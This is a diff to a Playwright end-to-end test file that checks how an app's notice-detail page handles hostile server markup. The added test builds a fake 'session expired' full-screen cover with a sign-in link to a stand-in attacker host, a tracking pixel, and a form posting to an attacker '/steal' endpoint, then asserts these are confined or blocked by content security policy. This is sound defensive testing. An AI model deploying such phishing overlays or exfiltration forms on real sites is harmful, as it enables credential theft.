@@ -1,11 +1,12 @@
 // The notices against the peers: tabs and NEW marks at a fixed date, the start tab of the last opened notice,
 // the detail's title per type, the event button and its two destinations, the Russian tab names, and a notice
-// body whose script never runs.
+// body whose script never runs, and a hostile one that stays in its box.
 import type { Page } from '@playwright/test';
 import { test, expect } from './fixtures';
 import { alerts } from './accountHelpers';
 import { inApp } from './app';
 import { DEMO, go, hashPath, signIn } from './demoSession';
+import { EVIL, expectConfined, expectLinksRuled, hostileOrigin } from './servedMarkup';
 
 test.use({ viewport: { width: 360, height: 740 } });
 
@@ -179,4 +180,47 @@ test('failures: a failed list or notice alerts its error text and stays empty; a
   expect(seen[2]).toBe('Network Error');
   await page.getByRole('button', { name: '이벤트 참가하기' }).click();
   await expect.poll(() => hashPath(page)).toBe('/myshare/My_share_01');
+});
+
+// The kind of notice a hostile server may send: a white cover of the whole screen with a sign-in link elsewhere,
+// a second cover of the kit's highest layer (over dialogs), links of the app's origin, and a tracking pixel.
+const HOSTILE_NOTICE = `<div id="cover" class="position-fixed top-0 start-0 w-100 h-100 bg-white">
+<h3>세션이 만료되었습니다</h3><a href="${EVIL}/login">다시 로그인</a>
+<a href="/index.html#/setting/setIndex">앱 주소</a> <a href="/web/agree/terms/v1.0.html">약관</a>
+<a href="#/news/officalNews">공지 목록</a> <a href="#notice_end">아래로</a></div>
+<div id="tip" class="tooltip show position-fixed top-0 start-0 w-100 h-100 bg-danger"></div><p id="notice_end">끝</p>`;
+
+test('a hostile notice stays in its box, its links never replace the app, its picture of elsewhere is not fetched', async ({ page, peer, context }) => {
+  const asked = await hostileOrigin(context);
+  await peer.fault('answer:/boardinfo', {
+    notices: [{ noticeType: '1', noticeIdx: '31', noticeSubject: '보안 공지', noticeDate: '2020-05-13 14:00', noticeDesc: HOSTILE_NOTICE, imgUrl: `${EVIL}/pixel.gif` }],
+  });
+  await signIn(page);
+  await go(page, '/news/officalNewsDetail?noticeType=1&noticeIdx=31&idx=31');
+  const body = page.locator('.board_style .board_body');
+  await expect(body.getByText('세션이 만료되었습니다')).toBeVisible();
+  await expect(page.locator('.board_style img')).toHaveCount(0);
+  await page.screenshot({ path: SHOTS + 'news-detail-hostile.png' });
+
+  await expectConfined(page, body);
+  await expect(body.getByText('앱 주소')).not.toHaveAttribute('href');
+  await expect(body.getByText('약관')).not.toHaveAttribute('href');
+  await expect(body.getByText('아래로')).toHaveAttribute('href', '#notice_end');
+  await expectLinksRuled(page, body, '다시 로그인');
+  expect(asked).toEqual([`${EVIL}/login`]);
+  await body.getByText('공지 목록').click();
+  await expect.poll(() => hashPath(page)).toBe('/news/officalNews');
+
+  // The page itself fetches no picture of elsewhere and submits no form, whatever markup got in.
+  const refused = await page.evaluate((evil) => new Promise<string[]>((done) => {
+    const seen: string[] = [];
+    document.addEventListener('securitypolicyviolation', (e) => { seen.push(e.effectiveDirective); if (seen.length === 2) done(seen.sort()); });
+    new Image().src = `${evil}/pixel.gif`;
+    const form = Object.assign(document.createElement('form'), { action: `${evil}/steal`, method: 'post' });
+    document.body.append(form);
+    form.submit();
+  }), EVIL);
+  expect(refused).toEqual(['form-action', 'img-src']);
+  expect(asked).toEqual([`${EVIL}/login`]);
+
 });
